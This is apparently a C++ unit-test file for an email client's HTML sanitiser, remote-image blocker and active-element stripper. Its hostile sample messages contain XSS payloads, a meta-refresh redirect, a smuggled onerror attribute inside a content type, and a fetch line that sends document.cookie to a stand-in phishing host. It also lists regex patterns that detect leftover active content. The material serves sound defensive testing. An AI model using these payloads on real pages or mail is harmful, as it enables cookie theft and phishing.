/*
 * Table-driven tests for the HTML cleaning helpers. SanitizeHtml drops scripts, event-handler
 * attributes and meta http-equiv tags; BlockRemoteImages puts one data URL in place of each remote
 * image source; StripActiveElements replaces form, frame, object and similar tags with a space
 * each; InlineCidImages turns cid: references into data URLs built from attachment JSON; and
 * InjectIntoHtmlHead adds a snippet at the start of the head. The hostile tests run three sample
 * messages through the same chain as the reading pane, then search the result with regular
 * expressions for any remote load or active content left in it.
 */
#include "uJsonUtils.h"

#include <QRegularExpression>

#include <gtest/gtest.h>

namespace {

// One named case. Name becomes the gtest parameter name through CaseName, so it must contain only
// letters, digits and underscores, and be unique within a suite.
struct TCase
{
    const char *Name;
    QString In;
    QString Out;
};

std::string CaseName(const ::testing::TestParamInfo<TCase> &info) { return info.param.Name; }

// ---- SanitizeHtml ----

class SanitizeHtmlTest : public ::testing::TestWithParam<TCase> {};
// Each parameter is checked by exact string equality, so leftover whitespace from a removal also
// fails the case.
TEST_P(SanitizeHtmlTest, Removes) { EXPECT_EQ(SanitizeHtml(GetParam().In), GetParam().Out); }

// In HandlersAfterSlashOrClosingQuote, '<p/onmouseover="c()"/>' becomes '<p//>': the handler goes
// but both slashes stay, and no space is put where it was. NotAScriptTag shows that a name merely
// starting with 'script' is left alone.
INSTANTIATE_TEST_SUITE_P(
    Cases, SanitizeHtmlTest,
    ::testing::Values(
        TCase{"HandlersInEveryQuoting",
              uR"h(<a href="x" onclick="go()">a</a><body onload='boot()'><img src="i.png" onerror=alert(1)>)h"_qs,
              uR"h(<a href="x">a</a><body><img src="i.png">)h"_qs},
        TCase{"HandlerNamesInAnyCase", uR"h(<div ONMouseOver = "x" class=c>)h"_qs, uR"h(<div class=c>)h"_qs},
        TCase{"ScriptInCapitalsOverLines", u"a<SCRIPT type=\"text/javascript\">\nvar x = 1;\r\n</SCRIPT>b"_qs,
              u"ab"_qs},
        TCase{"ConsecutiveScriptsOneByOne", u"<script>1</script>keep<script>2</script>"_qs, u"keep"_qs},
        TCase{"NotAScriptTag", u"<scripts>x</scripts><scriptx>y</script>"_qs,
              u"<scripts>x</scripts><scriptx>y</script>"_qs},
        TCase{"MetaRefreshWithQuotedGreaterThan",
              uR"h(<head><meta http-equiv="refresh" content="0;url=http://x/?a>b"><meta charset="utf-8"></head>)h"_qs,
              uR"h(<head><meta charset="utf-8"></head>)h"_qs},
        TCase{"MetaHttpEquivInCapitals", uR"h(<META HTTP-EQUIV='Content-Type' content='text/html'>t)h"_qs, u"t"_qs},
        // A browser also reads a "/" or the quote closing the value before
        // as the start of a new attribute.
        TCase{"HandlersAfterSlashOrClosingQuote",
              uR"h(<svg/onload=alert(1)><img src="x"onerror="a()"><a href='y'onclick='b()'><p/onmouseover="c()"/>)h"_qs,
              uR"h(<svg/><img src="x"><a href='y'><p//>)h"_qs},
        TCase{"HandlersOneAfterAnother", uR"h(<img src="x"onerror="a()"onload='b()'/onfocus=c autofocus>)h"_qs,
              uR"h(<img src="x"/ autofocus>)h"_qs},
        TCase{"NothingToDo", uR"h(<p class="on">hello</p>)h"_qs, uR"h(<p class="on">hello</p>)h"_qs}),
    CaseName);

// ---- BlockRemoteImages ----

const QString kPixel = u"data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///ywAAAAAAQABAAACAUwAOw=="_qs;

class BlockRemoteImagesTest : public ::testing::TestWithParam<TCase> {};
TEST_P(BlockRemoteImagesTest, Blocks)
{
    // Expected outputs write PIXEL for the data URL so the rows stay short; it is swapped in
    // before the comparison.
    QString expected = GetParam().Out;
    expected.replace(u"PIXEL"_qs, kPixel);
    EXPECT_EQ(BlockRemoteImages(GetParam().In), expected);
}

// A remote CSS url() is rewritten to lowercase 'url(' with the quotes and spaces inside the
// parentheses dropped. A srcset that names a remote address is removed whole with its leading
// space, while a srcset holding only cid: and data: entries is kept.
INSTANTIATE_TEST_SUITE_P(
    Cases, BlockRemoteImagesTest,
    ::testing::Values(
        TCase{"DoubleQuoted", uR"h(<img alt="a" src="https://t.example/p.gif?u=1">)h"_qs, uR"h(<img alt="a" src="PIXEL">)h"_qs},
        TCase{"SingleQuotedSchemeInCapitals", uR"h(<IMG SRC='HTTP://t.example/p.gif'>)h"_qs, uR"h(<IMG SRC='PIXEL'>)h"_qs},
        TCase{"Unquoted", uR"h(<img src=http://t.example/p.gif width=1>)h"_qs, uR"h(<img src=PIXEL width=1>)h"_qs},
        TCase{"SpacesAroundEqualsAndInValue", uR"h(<img src = " https://t.example/p.gif">)h"_qs,
              uR"h(<img src = "PIXEL">)h"_qs},
        TCase{"EverySourceOfTheTag", uR"h(<img src="http://a.example/1" data-src="http://b.example/2">)h"_qs,
              uR"h(<img src="PIXEL" data-src="PIXEL">)h"_qs},
        TCase{"GreaterThanInsideValue", uR"h(<img alt="a>b" src="http://t.example/x">)h"_qs,
              uR"h(<img alt="a>b" src="PIXEL">)h"_qs},
        TCase{"RemoteSrcsetDropped", uR"h(<img src="cid:a" srcset="http://t.example/1x.png 1x, http://t.example/2x.png 2x">)h"_qs,
              uR"h(<img src="cid:a">)h"_qs},
        TCase{"PictureSource", uR"h(<picture><source srcset='https://t.example/a.webp'><img src="cid:b"></picture>)h"_qs,
              uR"h(<picture><source><img src="cid:b"></picture>)h"_qs},
        TCase{"LocalSrcsetKept", uR"h(<img srcset="cid:a 1x, data:image/png;base64,AA 2x">)h"_qs,
              uR"h(<img srcset="cid:a 1x, data:image/png;base64,AA 2x">)h"_qs},
        TCase{"CssUrlWithQuotesAndSpaces", uR"h(<div style="background:url( 'https://t.example/bg.png' )">)h"_qs,
              uR"h(<div style="background:url(PIXEL)">)h"_qs},
        TCase{"CssUrlUnquotedInStyleSheet", u"<style>body{background:URL(http://t.example/b.png)}</style>"_qs,
              u"<style>body{background:url(PIXEL)}</style>"_qs},
        TCase{"BaseRemoved", uR"h(<head><base href="https://t.example/"></head><img src="p.gif">)h"_qs,
              uR"h(<head></head><img src="p.gif">)h"_qs},
        TCase{"OtherSchemesAndLinksStay",
              uR"h(<img src="cid:x"><img src="data:image/png;base64,AA"><a href="https://example.fr/">lien</a>)h"_qs,
              uR"h(<img src="cid:x"><img src="data:image/png;base64,AA"><a href="https://example.fr/">lien</a>)h"_qs},
        TCase{"TextLookingLikeSrcOutsideTags", u"src=\"http://example.fr\" in text"_qs,
              u"src=\"http://example.fr\" in text"_qs}),
    CaseName);

// ---- StripActiveElements ----

class StripActiveElementsTest : public ::testing::TestWithParam<TCase> {};
// The expected strings keep every space left by a removed tag, so a change in how removals are
// padded fails these cases.
TEST_P(StripActiveElementsTest, Strips) { EXPECT_EQ(StripActiveElements(GetParam().In), GetParam().Out); }

// Each removed tag leaves one space, so text on either side is never joined: in
// RemovalNeverJoinsTheText, '<scr<input>ipt>' becomes '<scr ipt>' and not a new script tag. A tag
// that never closes is removed up to the end of the text.
INSTANTIATE_TEST_SUITE_P(
    Cases, StripActiveElementsTest,
    ::testing::Values(
        TCase{"FormAndHiddenFieldContentStays",
              uR"h(<FORM action="https://x.example/c" method=post><input type="hidden" name=t value="a>b"><p>Nom</p><Input name=n></form>)h"_qs,
              u"  <p>Nom</p>  "_qs},
        TCase{"FramesObjectsEmbedsAndParams",
              uR"h(<iframe src="https://x.example/f"></iframe><object data='https://x.example/o'><param name=a value=b>repli</object><embed src=https://x.example/e.png><applet code=A></applet><frameset><frame src=f></frameset>)h"_qs,
              u"    repli       "_qs},
        TCase{"BaseAndEveryMeta", uR"h(<head><meta charset="utf-8"><META name=x content=y><base href='https://x.example/'></head>)h"_qs,
              u"<head>   </head>"_qs},
        TCase{"SlashAfterTheName", u"<iframe/src=x></iframe\t>a<embed/>"_qs, u"  a "_qs},
        TCase{"UnclosedTagRunsToTheEnd", u"a<iframe src=x"_qs, u"a "_qs},
        TCase{"RemovalNeverJoinsTheText", u"<scr<input>ipt>x</scr<input>ipt><img src=x<input>onerror=y>"_qs,
              u"<scr ipt>x</scr ipt><img src=x onerror=y>"_qs},
        TCase{"OtherNamesStay",
              uR"h(<formula>a</formula><form-x>b</form-x><inputs><frames><metal><embedded><p>form input iframe</p><!-- <base> -->)h"_qs,
              uR"h(<formula>a</formula><form-x>b</form-x><inputs><frames><metal><embedded><p>form input iframe</p><!--   -->)h"_qs},
        TCase{"NothingToDo", u"<p>a < b, <b>c</b> <</p>"_qs, u"<p>a < b, <b>c</b> <</p>"_qs}),
    CaseName);

// ---- Hostile messages through the reading pane's steps ----

// Remote loads and active content that the sanitiser and the image blocker
// must leave nothing of.
const char *const kLeftovers[] = {
    R"h((?<![-\w])src\s*=\s*["']?\s*https?:)h",
    R"h(srcset\s*=\s*["'][^"']*https?:)h",
    R"h(srcset\s*=\s*https?:)h",
    R"h(url\(\s*["']?\s*https?:)h",
    R"h(<base\b)h",
    R"h(<script\b)h",
    R"h(\son\w+\s*=)h",
    R"h(http-equiv)h",
};

// Three messages that each hold several of the leftovers above. Out stays empty because these are
// checked by pattern search, not by comparing the whole text.
const TCase kHostile[] = {
    {"TrackingPixels", uR"h(<html><body><p>Bonjour</p>
<img src="https://track.example/open?id=42" width="1" height="1">
<img src='http://track.example/o2.gif'>
<img src=http://track.example/o3.gif>
<img data-src="https://cdn.example/lazy.png" src="https://cdn.example/real.png">
<img srcset="https://cdn.example/a.png 1x,https://cdn.example/b.png 2x" src="cid:logo">
<picture><source srcset="https://cdn.example/c.webp" type="image/webp"><img src="cid:logo"></picture>
<img srcset=https://cdn.example/d.png src=cid:logo>
</body></html>)h"_qs, QString()},
    {"StyleSheets", uR"h(<html><head><style>
body { background-image: url("https://track.example/bg.png"); }
.x { background: URL( 'http://track.example/x.png' ) no-repeat; }
.y { list-style-image: url(https://track.example/dot.png); }
</style></head><body><td style="background:url(http://track.example/td.png)">t</td></body></html>)h"_qs, QString()},
    {"ActiveContent", uR"h(<html><head><meta http-equiv="refresh" content="0;url=https://phish.example/>x">
<base href="https://phish.example/"><script>document.location='https://phish.example/'</script>
<SCRIPT
src="https://phish.example/a.js"></SCRIPT></head>
<body onload="steal()"><a href="javascript:steal()" onclick='steal()' onmouseover=steal()>Cliquez</a>
<img src="logo.png" onerror="fetch('https://phish.example/'+document.cookie)">
<form action="https://phish.example/post"><input name=p></form></body></html>)h"_qs, QString()},
};

TEST(HostileHtml, NothingRemoteOrActiveLeft)
{
    for (const auto &c : kHostile) {
        // The reading pane's order: default font, sanitising, image blocking.
        const QString out = BlockRemoteImages(SanitizeHtml(AddDefaultFontStyle(c.In)));
        for (const char *pattern : kLeftovers) {
            // Patterns are compiled case-insensitively, so 'SRC', 'URL(' or 'HTTP-EQUIV' in
            // capitals also count as leftovers.
            const QRegularExpression re(QString::fromLatin1(pattern), QRegularExpression::CaseInsensitiveOption);
            ASSERT_TRUE(re.isValid());
            const auto m = re.match(out);
            // On a match, the message shows up to 100 characters starting 40 before it; qMax keeps
            // the start at 0 when the match is near the beginning.
            EXPECT_FALSE(m.hasMatch()) << c.Name << ": " << pattern << " at ..."
                                       << out.mid(qMax<qsizetype>(0, m.capturedStart() - 40), 100).toStdString();
        }
        // kDefaultFontStyle must still be present after sanitising and image blocking.
        EXPECT_TRUE(out.contains(kDefaultFontStyle)) << c.Name;
    }
}

TEST(HostileHtml, FixturesHoldEveryKindOfLeftover)
{
    // Each pattern finds something in the raw fixtures, so the check above means something.
    for (const char *pattern : kLeftovers) {
        const QRegularExpression re(QString::fromLatin1(pattern), QRegularExpression::CaseInsensitiveOption);
        bool found = false;
        for (const auto &c : kHostile)
            found = found || re.match(c.In).hasMatch();
        EXPECT_TRUE(found) << pattern;
    }
}

TEST(HostileHtml, LinksAndTextSurvive)
{
    // kHostile[2] is the active-content message; unlike the loop above, no default font is added
    // here.
    const QString out = BlockRemoteImages(SanitizeHtml(kHostile[2].In));
    // Navigation is handled by the link opener, not here: the links stay.
    EXPECT_TRUE(out.contains(uR"h(<a href="javascript:steal()">Cliquez</a>)h"_qs));
    // The form tag itself comes through SanitizeHtml and BlockRemoteImages; only
    // StripActiveElements removes such tags, and it is not part of this chain.
    EXPECT_TRUE(out.contains(uR"h(<form action="https://phish.example/post">)h"_qs));
    EXPECT_TRUE(BlockRemoteImages(SanitizeHtml(kHostile[0].In)).contains(u"<p>Bonjour</p>"_qs));
}

// ---- InlineCidImages ----

TEST(InlineCidImages, ReplacesBothFormsWithoutRegardToCase)
{
    // Six attachments: an id in a different case from its reference, one without bytes, an empty
    // id, an id never referenced, one with no content type, and one whose content type holds a
    // quote.
    const TJson atts = ParseJson(R"h([
        {"contentId": "Image001.PNG@01DA", "contentBytes": "iVBORw0K", "contentType": "image/png"},
        {"contentId": "nobytes@x"},
        {"contentId": "", "contentBytes": "AAAA"},
        {"contentId": "notused@x", "contentBytes": "AAAA"},
        {"contentId": "typeless@x", "contentBytes": "R0lG"},
        {"contentId": "evil@x", "contentBytes": "AAAA", "contentType": "image/png\" onerror=\"x()"}
    ])h");
    const QString html =
        uR"h(<img src="cid:image001.png@01da"><img src="CID:<image001.png@01DA>"><img src="cid:nobytes@x">)h"
        uR"h(<img src="cid:typeless@x"><img src="cid:evil@x">)h"_qs;
    // Both 'cid:' and 'CID:<...>' references match the first attachment whatever their case; a
    // reference whose attachment has no bytes stays as written; and both the missing type and the
    // type holding a quote come out as application/octet-stream.
    EXPECT_EQ(InlineCidImages(html, &atts),
              uR"h(<img src="data:image/png;base64,iVBORw0K"><img src="data:image/png;base64,iVBORw0K">)h"
              uR"h(<img src="cid:nobytes@x"><img src="data:application/octet-stream;base64,R0lG">)h"
              uR"h(<img src="data:application/octet-stream;base64,AAAA">)h"_qs);
    // A null attachment list leaves the HTML unchanged.
    EXPECT_EQ(InlineCidImages(html, nullptr), html);
    const TJson bad = ParseJson(R"h(["text"])h");
    // A list entry that is not an object makes InlineCidImages throw EInvalidCast instead of
    // skipping the entry.
    EXPECT_THROW(InlineCidImages(u"cid:x"_qs, &bad), EInvalidCast);
}

// ---- Head injection and styles ----

TEST(InjectIntoHtmlHead, FindsOrMakesTheHead)
{
    const QString snip = u"<style>S</style>"_qs;
    // The last case shows that a head tag with no closing '>' is not used: a new head is inserted
    // right after the html tag, and the broken '<head' is kept after it.
    const TCase cases[] = {
        {"Head", u"<html><head lang=fr><title>t</title></head></html>"_qs,
         u"<html><head lang=fr><style>S</style><title>t</title></head></html>"_qs},
        {"HtmlInCapitalsNoHead", u"<HTML><body>x</body></HTML>"_qs,
         u"<HTML><head><style>S</style></head><body>x</body></HTML>"_qs},
        {"Fragment", u"<p>x</p>"_qs, u"<html><head><style>S</style></head><body><p>x</p></body></html>"_qs},
        {"UnclosedHeadUsesHtml", u"<html><head"_qs, u"<html><head><style>S</style></head><head"_qs},
    };
    for (const auto &c : cases)
        EXPECT_EQ(InjectIntoHtmlHead(c.In, snip), c.Out) << c.Name;
    // On a fragment, AddDefaultFontStyle gives the same wrapping as the Fragment case, with a
    // style block that sets a font list for the common text elements.
    EXPECT_EQ(AddDefaultFontStyle(u"<p>x</p>"_qs),
              u"<html><head><style>body,p,div,td,th,span,li,a{font-family:Aptos,Calibri,\"Segoe UI\","
              u"sans-serif;}</style></head><body><p>x</p></body></html>"_qs);
}

} // namespace
